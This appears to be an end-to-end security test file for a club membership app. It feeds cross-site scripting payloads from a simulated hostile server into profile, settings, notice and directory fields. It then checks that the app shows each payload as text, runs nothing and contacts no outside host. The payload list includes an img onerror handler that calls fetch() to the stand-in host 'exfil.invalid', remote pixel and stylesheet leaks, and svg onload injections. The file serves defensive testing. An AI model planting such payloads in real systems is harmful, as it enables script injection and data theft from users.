// A hostile club server: every text the app shows from it carries a script-injection payload. The
// app must show each one as text, run none of them and send nothing to any other host, right after
// login and again at the next start from its cache with the club out of reach.
import type { BrowserContext, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { DEMO, seedClubs } from '../tools/club-server/seed.mjs';
import { XSS_PAYLOADS } from '../src/widgets/xss_payloads';
import { appUrl, baseUrl, control, dashboard, drawer, logIn, openDrawer, usePhone } from './browser';

const EXFIL_HOST = 'exfil.invalid';
// The shape of the attack that was found, and payloads that only need a request to leak.
const PAYLOADS = [
  `Sam Demo<img src=x style="display:none" onerror="window.__xss=1;fetch('https://${EXFIL_HOST}/k')">`,
  `<img src="https://${EXFIL_HOST}/pixel.png">`,
  `<link rel="stylesheet" href="https://${EXFIL_HOST}/s.css">`,
  ...XSS_PAYLOADS,
];
// The club's labels show only up to 30 characters.
const SHORT = ['<img src=x onerror=__xss=1>', '<svg onload=__xss=1>', `<img src=//${EXFIL_HOST}/p>`];
const payload = (i: number) => PAYLOADS[i % PAYLOADS.length];
// Club HTML goes through the sanitiser, which keeps web pictures by design: there, every payload
// but the plain remote picture.
const HTML_PAYLOADS = PAYLOADS.filter((p) => !p.startsWith(`<img src="https://${EXFIL_HOST}`));

const demoClub = () => seedClubs().find((c) => c.key === DEMO.key)!;

/** Steers every text the app shows after login to a payload; each answer holds for the whole test. */
async function hostileServer(): Promise<void> {
  const club = demoClub();
  const member = club.members.find((m) => m.profile.email === DEMO.email)!;
  const profile = {
    ...member.profile,
    firstname: payload(0),
    surname: payload(1),
    fullname: payload(0),
    clubname: payload(2),
    club_email: payload(3),
    club_phone: payload(4),
    club_website: payload(5),
    linked_members: PAYLOADS.map((p, i) => ({
      id: 5000 + i,
      firstname: p,
      surname: p,
      fullname: p,
      relationship: p,
      memberphoto: null,
    })),
  };
  const settings = {
    ...club.settings,
    schedule_label: SHORT[0],
    classes_label: SHORT[1],
    service_label: SHORT[2],
    external_web_link: `[${SHORT[0]}](https://www.example.com)`,
    club_notice: HTML_PAYLOADS.join('\n'),
    app_club_info: HTML_PAYLOADS.slice().reverse().join('\n'),
    monthly_visit_usage: true,
    menu_order: [
      ['home', 'profile', 'monthly_visit_usage', 'schedule', 'classes', 'services', 'bookings'],
      ['memberships', 'messages', 'portal', 'external_link'],
      ['settings', 'logout'],
    ],
    app_strings: { 'my-account': payload(6), memberportal: payload(7), 'linked-members': payload(8) },
  };
  const companies = club.companies.map((c, i) => ({ ...c, name: payload(9 + i), street: payload(11 + i) }));
  const patch = ['home', 'logout', 'settings', 'messages', 'bookings', 'memberships']
    .map((key, i) => `${key} = ${payload(13 + i)}`)
    .join('\n');
  const always = { times: 10000 };
  await control('steer/answer', ['/v1/member/profile', { ...always, body: { result: profile } }]);
  await control('steer/answer', ['/v1/settings', { ...always, body: { result: settings } }]);
  await control('steer/answer', ['/v1/companies', { ...always, body: { result: companies } }]);
  await control('steer/answer', [
    '/v2/get_member_visit_time',
    { ...always, body: { result: { returnstring: payload(19) } } },
  ]);
  await control('steer/answer', [
    '/portal/static/portal.ftl',
    { ...always, body: patch + '\n', contentType: 'text/plain; charset=utf-8' },
  ]);
}

/** Every request for another host is recorded and goes nowhere. */
async function fenceOtherHosts(context: BrowserContext): Promise<string[]> {
  const own = new Set([new URL(baseUrl()).host, new URL(appUrl()).host]);
  const foreign: string[] = [];
  await context.route(
    (url) => (url.protocol === 'http:' || url.protocol === 'https:') && !own.has(url.host),
    (route) => {
      foreign.push(route.request().url());
      return route.abort();
    },
  );
  return foreign;
}

const ran = (page: Page) => page.evaluate(() => (window as unknown as { __xss?: unknown }).__xss);

/** Opens the drawer and its linked members' layer, so that every drawer text is on screen. */
async function openWholeDrawer(page: Page): Promise<void> {
  await openDrawer(page);
  await drawer(page).locator('button.drawer-details').click();
}

/** Elements inside the texts of the dashboard and the drawer that no text may have made. */
function madeFromText(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const out: string[] = [];
    const holders = document.querySelectorAll(
      'ion-menu ion-label, .home-page ion-label, .home-page ion-title, .checkin-entry-passcode, .club-detail-value, .drawer-header-texts',
    );
    for (const el of holders) {
      for (const child of el.querySelectorAll(
        'img, svg, script, iframe, link, style, a, video, audio, input',
      ))
        out.push(`<${child.localName}> in <${el.localName} class="${el.className}">`);
    }
    return out;
  });
}

async function expectLinkedMembersShownAsText(page: Page): Promise<void> {
  await expect
    .poll(() => drawer(page).locator('.drawer-account ion-label').allTextContents(), { timeout: 10000 })
    .toEqual(PAYLOADS);
}

describe('a hostile club server', () => {
  const phone = usePhone();

  it('shows every text as text after login and in the drawer, runs nothing and reaches no other host', async () => {
    const { page, context } = phone;
    const foreign = await fenceOtherHosts(context);
    await hostileServer();
    await logIn(page, DEMO);
    await page.waitForURL((u) => u.pathname === '/home');
    await dashboard(page).locator('.club-notice').waitFor({ state: 'visible' });
    await page.screenshot({ path: 'e2e/.out/hostile_dashboard.png' });
    await openWholeDrawer(page);
    await expectLinkedMembersShownAsText(page);
    const labels = drawer(page).locator('.drawer-menu-layer ion-label');
    await expect
      .poll(() => labels.allTextContents(), { timeout: 10000 })
      .toEqual(expect.arrayContaining(SHORT));
    expect(await labels.allTextContents()).toContain(payload(19));

    // The club's language patch arrives with a change of language.
    await page.evaluate(() =>
      (window as unknown as { __e2e: { setLanguage(c: string): Promise<void> } }).__e2e.setLanguage('fr'),
    );
    await expect
      .poll(() => labels.allTextContents(), { timeout: 10000 })
      .toEqual(expect.arrayContaining([payload(14)]));
    await drawer(page).locator('button.drawer-details').click();
    await page.screenshot({ path: 'e2e/.out/hostile_drawer.png' });

    expect(await madeFromText(page)).toEqual([]);
    expect(await ran(page)).toBeUndefined();
    expect(foreign).toEqual([]);
  });

  it('at the next start, from the cached profile with the club out of reach, still runs nothing', async () => {
    const { page, context } = phone;
    const foreign = await fenceOtherHosts(context);
    await hostileServer();
    await logIn(page, DEMO, { rememberMe: true });
    await page.waitForURL((u) => u.pathname === '/home');
    await page.evaluate(() =>
      (window as unknown as { __e2e: { setLanguage(c: string): Promise<void> } }).__e2e.setLanguage('fr'),
    );
    await dashboard(page).locator('.checkin-entry').waitFor({ state: 'visible' });
    // The patch is stored once its text shows.
    await expect
      .poll(() => drawer(page).locator('.drawer-menu-layer ion-label').allTextContents(), { timeout: 10000 })
      .toEqual(expect.arrayContaining([payload(14)]));

    // The club no longer answers: what the app shows now comes from its cache and stored patch.
    await context.route(/\/portal\/(api|static)\//, (route) => route.abort());
    await page.reload();
    await page.locator('.login-page, .home-page').first().waitFor({ state: 'visible' });
    // The drawer is built from the cached profile, shown or not.
    await expect
      .poll(() => drawer(page).locator('.drawer-account ion-label').allTextContents(), { timeout: 10000 })
      .toEqual(PAYLOADS);
    await expect
      .poll(() => drawer(page).locator('.drawer-menu-layer ion-label').allTextContents(), { timeout: 10000 })
      .toEqual(expect.arrayContaining([payload(14), SHORT[0]]));
    await page.screenshot({ path: 'e2e/.out/hostile_offline_start.png' });

    expect(await madeFromText(page)).toEqual([]);
    expect(await ran(page)).toBeUndefined();
    expect(foreign).toEqual([]);
  });

  it("shows the directory's club and member names as text in the club choice", async () => {
    const { page, context } = phone;
    const foreign = await fenceOtherHosts(context);
    const entries = PAYLOADS.map((p, i) => ({
      id: i + 1,
      apikey: DEMO.key,
      clientname: p,
      hostname: new URL(baseUrl()).host,
      logo: null,
      proximity: null,
      memberid: 1001,
      firstname: p,
      surname: payload(i + 1),
    }));
    await control('steer/answer', ['/mobile/v1/members/entries', { times: 10, body: { entries } }]);
    await logIn(page, DEMO);
    const dialog = page.getByRole('dialog', { name: 'Which club do you want to log in to?' });
    await dialog.waitFor({ state: 'visible' });
    await expect
      .poll(() => dialog.locator('.dialog-item').allTextContents(), { timeout: 10000 })
      .toEqual(expect.arrayContaining([expect.stringContaining(PAYLOADS[0])]));
    const shown = (await dialog.locator('.dialog-item').allTextContents()).join('\n');
    for (const p of PAYLOADS) expect(shown).toContain(p);
    expect(
      await dialog
        .locator('.dialog-item')
        .evaluateAll((rows) =>
          rows.flatMap((r) =>
            [...r.querySelectorAll('img, svg, script, iframe, a, link')].map((e) => e.localName),
          ),
        ),
    ).toEqual([]);
    expect(await ran(page)).toBeUndefined();
    expect(foreign).toEqual([]);
  });

  it('every scoped Ionic element of the built app takes text as text, at either end', async () => {
    const { page } = phone;
    // After the login page and the dashboard with its drawer, the app has defined what they use.
    await logIn(page, DEMO);
    await page.waitForURL((u) => u.pathname === '/home');
    await drawer(page).locator('.drawer-entry-logout').waitFor({ state: 'attached' });
    const found = await page.evaluate((payloads) => {
      const out: string[] = [];
      for (const tag of [
        'ion-label',
        'ion-header',
        'ion-buttons',
        'ion-footer',
        'ion-input',
        'ion-textarea',
      ]) {
        if (!customElements.get(tag)) continue;
        for (const p of payloads) {
          const el = document.createElement(tag);
          document.body.appendChild(el);
          el.textContent = p;
          el.insertAdjacentText('afterbegin', p);
          el.insertAdjacentText('beforeend', p);
          if (el.querySelector('img, svg, script, iframe, a, details, video, audio, object, embed'))
            out.push(`${tag}: ${p}`);
          el.remove();
        }
        out.push(tag);
      }
      return out;
    }, PAYLOADS);
    // The app defines at least these by then (the login fields are plain inputs); none took markup
    // from a text.
    expect(found).toEqual(expect.arrayContaining(['ion-label', 'ion-header', 'ion-buttons']));
    expect(found.filter((f) => f.includes(':'))).toEqual([]);
    expect(await ran(page)).toBeUndefined();
  });
});
